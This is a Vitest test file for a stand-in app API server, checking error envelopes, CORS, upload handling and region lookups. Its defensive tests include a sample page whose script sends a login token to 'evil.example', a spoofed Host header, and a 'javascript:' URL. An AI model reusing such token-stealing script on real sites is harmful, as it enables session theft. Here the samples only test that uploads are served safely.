// @vitest-environment node
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { operations, type OperationName } from '../src/services/operations';
import { builtOperations } from './routes';
import { open } from './routes/kit';
import { startStandIn, type StandIn } from './standin';
import { callOperation, logIn, rawRequest } from './testing';

/**
 * Shared by the tests that need no special options; those that set a public address or a small
 * upload store start a server of their own and close it themselves.
 */
let standIn: StandIn;

beforeAll(async () => {
  // The one replaced route throws on purpose, to show what a failing handler turns into. The
  // catalog test has to leave this operation out of its check for closed features.
  standIn = await startStandIn({
    port: 0,
    quiet: true, control: true,
    routes: {
      getNoticeList: open(() => {
        throw new Error('broken on purpose');
      }),
    },
  });
});
afterAll(() => standIn.close());
// The upload counts below rely on this: they expect the store to start empty.
beforeEach(() => standIn.reset());

const api = (path: string): string => `${standIn.url}${path}`;

describe('answers of the API', () => {
  // two requests for every operation of the catalog, one after the other: slow on a loaded machine
  it('answers every operation of the catalog with the envelope and its own method', async () => {
    const names = Object.keys(operations) as OperationName[];
    for (const name of names) {
      const { kind, path } = operations[name];
      // Anything that is not a GET operation is tried with GET, so the method sent differs from
      // the one the catalog names.
      const wrongMethod = kind === 'GET' ? 'POST' : 'GET';
      const wrong = await fetch(api(path), { method: wrongMethod });
      expect(wrong.status, `${name} by ${wrongMethod}`).toBe(405);
      expect(await wrong.json()).toMatchObject({ code: 405 });

      // Called with neither parameters nor token, so the code may well be a refusal. What must
      // hold is the envelope: a numeric code and a text msg.
      const right = await callOperation(standIn.url, name);
      expect(typeof right.body.code, name).toBe('number');
      expect(typeof right.body.msg, name).toBe('string');
      // An operation without a built handler must give exactly this answer. getNoticeList is
      // skipped because its handler here throws.
      if (!builtOperations[name] && name !== 'getNoticeList') {
        expect(right.body, name).toEqual({ code: 500, msg: '该功能暂未开放' });
      }
    }
  }, 20000);

  // Each row holds a name, a path, the request, the HTTP status and the part of the body to match.
  // The large body has 1024 × 1024 + 10 letters in its pad alone, so it is over 1 MB before the
  // JSON around it counts.
  it.each([
    ['an unknown operation path', '/api/app/sys/noSuchThing', {}, 404, { code: 404 }],
    ['broken JSON', '/api/app/register', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{"mobile":' }, 400, { code: 400, msg: '请求格式错误' }],
    ['a body over 1 MB', '/api/app/register', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ pad: 'x'.repeat(1024 * 1024 + 10) }) }, 413, { code: 413, msg: '请求内容过大' }],
    ['a form operation sent as JSON', '/api/app/codeLogin', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{"mobile":"13800138000"}' }, 415, { code: 415 }],
    ['a JSON operation sent as a form', '/api/app/register', { method: 'POST', headers: { 'Content-Type': 'application/x-www-form-urlencoded' }, body: 'mobile=13800138000' }, 415, { code: 415 }],
    ['a handler that throws', '/api/app/usercenter/getNoticeList', {}, 500, { code: 500, msg: '服务器内部错误' }],
  ] as const)('answers %s with a JSON error', async (_case, path, init, status, body) => {
    const response = await fetch(api(path), init);
    expect(response.status).toBe(status);
    expect(response.headers.get('content-type')).toContain('application/json');
    // Matches in part: rows that give only a code leave the msg open.
    expect(await response.json()).toMatchObject(body);
  });

  it('keeps serving after a refused body', async () => {
    // Twice the size limit, and its answer is not looked at; what counts is that the next request
    // is served normally.
    await fetch(api('/api/app/register'), { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: 'x'.repeat(2 * 1024 * 1024) });
    const after = await callOperation(standIn.url, 'getOnLineCityList');
    expect(after.body.code).toBe(0);
  });

  it('takes parameters from the query, a JSON body and a form body alike', async () => {
    const query = await fetch(api('/api/app/sys/getDictData?dictType=is_buy'));
    // No dictType reaches the server here, and the answer is an empty list, not an error.
    const json = await fetch(api('/api/app/sys/getDictData'), { headers: { 'Content-Type': 'application/json' } });
    expect((await query.json()).data[0].dictValue).toBe('Y');
    expect((await json.json()).data).toEqual([]);

    const form = await fetch(api('/api/app/codeLogin'), {
      method: 'POST',
      headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
      body: 'mobile=1380013800&code=123456',
    });
    // The number has ten digits, so the refusal is about the phone and the code does not come into
    // it.
    expect(await form.json()).toEqual({ code: 500, msg: '请输入正确的手机号码' });
  });

  it('lets a page on another origin send the token header', async () => {
    // token is not a header browsers send across origins unasked: they first send this OPTIONS
    // request, and would hold back the real one if the answer did not list it.
    const preflight = await fetch(api('/api/app/usercenter/getUserInfo'), {
      method: 'OPTIONS',
      headers: { Origin: 'http://localhost:5173', 'Access-Control-Request-Method': 'GET', 'Access-Control-Request-Headers': 'token,content-type' },
    });
    expect(preflight.status).toBe(204);
    expect(preflight.headers.get('access-control-allow-origin')).toBe('http://localhost:5173');
    expect(preflight.headers.get('access-control-allow-headers')).toContain('token');
  });

  it('answers picture addresses with its own address, whatever Host the request names', async () => {
    // The picture addresses must be built from the server's own url. Taken from the Host header,
    // they would send the page to whatever name the request carried.
    const answer = await rawRequest(standIn.url, '/api/app/index/getAdvList?deptId=025', { headers: { Host: 'evil.example' } });
    const banners = (JSON.parse(answer.text) as { data: Array<{ showLogo: string }> }).data;
    expect(banners[0].showLogo.startsWith(`${standIn.url}/standin/pictures/`)).toBe(true);
    // Searches the whole answer, so the foreign name may not turn up in another field either.
    expect(answer.text).not.toContain('evil.example');
    const picture = await fetch(banners[0].showLogo);
    expect(picture.headers.get('content-type')).toContain('image/svg+xml');
    expect(await picture.text()).toContain('<svg');
  });

  it('names the configured public address in pictures, packages and uploads', async () => {
    // The address is given with a slash at its end, and the expected addresses have a single slash
    // before "standin", so the two must not be doubled.
    const shared = await startStandIn({ port: 0, quiet: true, publicUrl: 'http://192.168.1.5:8080/' });
    try {
      // Requests go to shared.url while the answers name the public address, which therefore need
      // not be reachable from here.
      const banners = (await callOperation(shared.url, 'getAdvList', { deptId: '025' })).body.data as Array<{ showLogo: string }>;
      expect(banners[0].showLogo.startsWith('http://192.168.1.5:8080/standin/pictures/')).toBe(true);
      const version = (await callOperation(shared.url, 'appVersionList', { packageName: '5E3B8C4' })).body.data as { fileUrl: string };
      expect(version.fileUrl).toBe('http://192.168.1.5:8080/standin/packages/app.wgt');
      const form = new FormData();
      form.append('files0', new Blob([new Uint8Array([0xff, 0xd8, 0xff, 0xe0])], { type: 'image/jpeg' }), 'a.jpg');
      const token = await logIn(shared, '13800138000');
      // Content-Type is left to fetch, which has to add the boundary of the form parts. The
      // foreign Host must not get into the upload's address.
      const upload = await fetch(`${shared.url}/api/app/order/uploadFile`, { method: 'POST', headers: { token, Host: 'evil.example' }, body: form });
      expect(((await upload.json()) as { data: string }).data).toMatch(/^http:\/\/192\.168\.1\.5:8080\/standin\/uploads\//);
    } finally {
      // In a finally, so that a failed expectation does not leave this second server running;
      // afterAll closes just the shared one.
      await shared.close();
    }
  });

  it('refuses a public address that is not an http(s) address', async () => {
    // The wrong scheme makes the start itself fail, before there is any server to close.
    await expect(startStandIn({ port: 0, quiet: true, publicUrl: 'javascript:alert(1)' })).rejects.toThrow(/http/);
  });
});

describe('picture uploads', () => {
  // Sends the same small JPEG under each given part name and returns the raw response, so a caller
  // can look at the text before parsing it.
  async function upload(path: string, token: string, parts: string[]): Promise<Response> {
    const form = new FormData();
    for (const name of parts) form.append(name, new Blob([new Uint8Array([0xff, 0xd8, 0xff, 1, 2, 3])], { type: 'image/jpeg' }), `${name}.jpg`);
    return fetch(api(path), { method: 'POST', headers: { token }, body: form });
  }

  it('counts the parts files0, files1, ... and answers a JSON text with their addresses', async () => {
    const token = await logIn(standIn, '13800138000');
    const response = await upload('/api/app/order/uploadFile', token, ['files0', 'files1', 'files2']);
    const text = await response.text();
    const answer = JSON.parse(text) as { code: number; data: string; count: number };
    expect(answer).toMatchObject({ code: 0, count: 3 });
    // data is one text with the addresses joined by commas, not an array.
    const urls = answer.data.split(',');
    expect(urls).toHaveLength(3);
    // Fetches the second address to show that each part has its own, and that the bytes come back
    // unchanged.
    const stored = await fetch(urls[1]);
    expect(stored.headers.get('content-type')).toBe('image/jpeg');
    expect(new Uint8Array(await stored.arrayBuffer())).toEqual(new Uint8Array([0xff, 0xd8, 0xff, 1, 2, 3]));

    const logged = standIn.requests({ path: '/api/app/order/uploadFile' })[0];
    // The request log must list exactly these three parts in order; an array of another length
    // would not match.
    expect(logged.body).toMatchObject({ files: [{ name: 'files0' }, { name: 'files1' }, { name: 'files2' }] });
  });

  // Lets the caller choose bytes, claimed type and file name, and numbers the parts itself from
  // files0. base points it at another server than the shared one.
  async function uploadFiles(token: string, files: Array<{ bytes: Uint8Array<ArrayBuffer> | string; type: string; name: string }>, base = standIn.url) {
    const form = new FormData();
    files.forEach((file, index) => form.append(`files${index}`, new Blob([file.bytes], { type: file.type }), file.name));
    const response = await fetch(`${base}/api/app/usercenter/uploadFile`, { method: 'POST', headers: { token }, body: form });
    return (await response.json()) as { code: number; msg: string; data?: string };
  }

  // The script reads the login token from localStorage, which it could do if a browser ran it as a
  // page of the server's own origin.
  const page = '<!DOCTYPE html><html><script>fetch("//evil.example/?" + localStorage.token)</script></html>';

  // Columns are the bytes, the claimed type, the file name and the type expected back. The claim
  // does not decide: PNG bytes sent as image/jpeg return as image/png, and a web page becomes a
  // plain octet-stream under either claim.
  it.each([
    ['a JPEG', new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]), 'image/jpeg', 'a.jpg', 'image/jpeg'],
    ['a PNG claimed as a JPEG', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'image/jpeg', 'a.jpg', 'image/png'],
    ['a GIF', new TextEncoder().encode('GIF89a\u0001\u0000'), 'image/gif', 'a.gif', 'image/gif'],
    ['a WebP', new TextEncoder().encode('RIFF\u0004\u0000\u0000\u0000WEBPVP8 '), 'image/webp', 'a.webp', 'image/webp'],
    ['an SVG with an XML declaration', '<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg"/>', 'image/svg+xml', 'a.svg', 'image/svg+xml'],
    ['a web page claimed as a picture', page, 'image/jpeg', 'a.jpg', 'application/octet-stream'],
    ['a web page as itself', page, 'text/html', 'a.html', 'application/octet-stream'],
  ])('serves %s back as what its bytes are, never sniffed, never run', async (_case, bytes, type, name, served) => {
    const token = await logIn(standIn, '13800138000');
    const answer = await uploadFiles(token, [{ bytes, type, name }]);
    // Even the web page is accepted; the difference lies in how it is served afterwards.
    expect(answer.code).toBe(0);
    const file = await fetch(String(answer.data));
    expect(file.headers.get('content-type')).toBe(served);
    expect(file.headers.get('x-content-type-options')).toBe('nosniff');
    // Matters most for the SVG, which keeps its picture type although an SVG document can carry
    // script.
    expect(file.headers.get('content-security-policy')).toContain('sandbox');
    const download = served === 'application/octet-stream';
    // A missing header is read as an empty text, so pictures must have no disposition at all while
    // unknown bytes must be an attachment.
    expect(file.headers.get('content-disposition') ?? '').toMatch(download ? /^attachment/ : /^$/);
    // The ending follows the bytes too: the page sent as a.jpg gets an address ending in .bin.
    if (download) expect(String(answer.data)).toMatch(/\.bin$/);
  });

  it('takes at most nine pictures in one upload', async () => {
    const token = await logIn(standIn, '13800138000');
    const jpeg = { bytes: new Uint8Array([0xff, 0xd8, 0xff]), type: 'image/jpeg', name: 'a.jpg' };
    expect((await uploadFiles(token, Array(9).fill(jpeg))).code).toBe(0);
    expect(await uploadFiles(token, Array(10).fill(jpeg))).toEqual({ code: 500, msg: '一次最多上传9张图片' });
    // Nine and not more: the refused upload kept none of its ten pictures. The nine are identical,
    // yet each is stored on its own.
    expect(standIn.state.uploads.size).toBe(9);
  });

  it('keeps no more uploads than its store holds, until a reset', async () => {
    // With a limit of 1000, the first picture of 600 fits. The next two of 300 would make 1200 and
    // are refused together, although one of them alone would fit at 900; hence the single stored
    // upload.
    const small = await startStandIn({ port: 0, quiet: true, uploadStoreLimit: 1000 });
    try {
      const token = await logIn(small, '13800138000');
      // Fills the array with 1, then sets the first three bytes to the JPEG start ff d8 ff, so the
      // picture has exactly the asked size and still passes as a JPEG.
      const picture = (size: number) => ({ bytes: new Uint8Array(size).fill(1).fill(0xff, 0, 1).fill(0xd8, 1, 2).fill(0xff, 2, 3), type: 'image/jpeg', name: 'a.jpg' });
      expect((await uploadFiles(token, [picture(600)], small.url)).code).toBe(0);
      expect(await uploadFiles(token, [picture(300), picture(300)], small.url)).toEqual({ code: 500, msg: '上传空间已满，请稍后再试' });
      expect(small.state.uploads.size).toBe(1);
      small.reset();
      const again = await logIn(small, '13800138000');
      // 900 fits only if the reset freed the earlier 600. The login is made anew because the reset
      // comes before it.
      expect((await uploadFiles(again, [picture(900)], small.url)).code).toBe(0);
    } finally {
      await small.close();
    }
  });

  it('asks for a login before taking pictures', async () => {
    const response = await upload('/api/app/usercenter/uploadFile', 'not-a-token', ['files0']);
    expect(await response.json()).toEqual({ code: 401, msg: '登录过期，请重新登录' });
    // The refusal must come without storing the picture that was sent along.
    expect(standIn.state.uploads.size).toBe(0);
  });
});

describe('regions', () => {
  it('chains provinces, cities and districts by id, with names in cityname at every level', async () => {
    const provinces = (await callOperation(standIn.url, 'getProvinceList')).body.data as Array<{ id: number; cityname: string }>;
    // the picker opens on the tenth province
    expect(provinces.length).toBeGreaterThanOrEqual(10);
    const jiangsu = provinces.find((province) => province.cityname === '江苏省');
    // The id goes out as a text here and as a number for the districts below; both have to find
    // their children.
    const cities = (await callOperation(standIn.url, 'getCityList', { id: String(jiangsu?.id) })).body.data as Array<{ id: number; cityname: string }>;
    const nanjing = cities.find((city) => city.cityname === '南京市');
    const towns = (await callOperation(standIn.url, 'getTownList', { id: nanjing?.id ?? 0 })).body.data as Array<{ cityname: string }>;
    expect(towns.map((town) => town.cityname)).toContain('玄武区');
    // An unknown id gives an empty list, so a picker has nothing to show but still gets an array.
    expect((await callOperation(standIn.url, 'getTownList', { id: 999 })).body.data).toEqual([]);
  });
});
